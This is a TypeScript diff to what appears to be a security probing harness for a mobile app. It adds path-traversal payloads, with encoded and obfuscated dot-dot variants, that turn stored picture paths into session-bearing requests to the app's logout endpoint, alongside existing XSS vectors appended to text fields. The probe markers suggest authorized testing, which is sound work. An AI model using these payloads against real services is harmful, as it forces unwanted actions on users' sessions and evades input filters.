@@ -193,6 +193,14 @@ for (const mode of modes) {
 
 /** Numbers, codes of digits and empty texts stay as they are: the app computes and routes with them. */
 const plainValue = /^[\d.,:\s-]*$/;
+/** Stored picture paths that would fetch the service's sign-out with the member's session. */
+const pictureTricks = [
+  (n: number) => `fs:/../../orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}`,
+  (n: number) => `fs:/%2e%2e/%2e%2e/orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}`,
+  (n: number) => `fs:/.\t./..\\orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}`,
+  (n: number) => `${appOrigin}/orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}&http`,
+  (n: number) => `http/../orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}`,
+];
 /** Fields that hold stored picture paths. */
 const pictureField = /pic|img|image|thumbnail|big|original|src|atturl|photo|url|path|voice|file|logo|banner/i;
 
@@ -215,7 +223,7 @@ function hostile(value: unknown, key: string, texts: Map<string, number>): unkno
   }
   if (!texts.has(value)) texts.set(value, texts.size % xssVectors.length);
   const n = texts.get(value) ?? 0;
-  if (pictureField.test(key)) return `fs:/../../orv/api/mobile/member/logout.do?${probeMarker}=picture-${n}`;
+  if (pictureField.test(key)) return pictureTricks[n % pictureTricks.length]?.(n) ?? '';
   return value + expandVector(xssVectors[n] ?? xssVectors[0]!, tokens);
 }
 
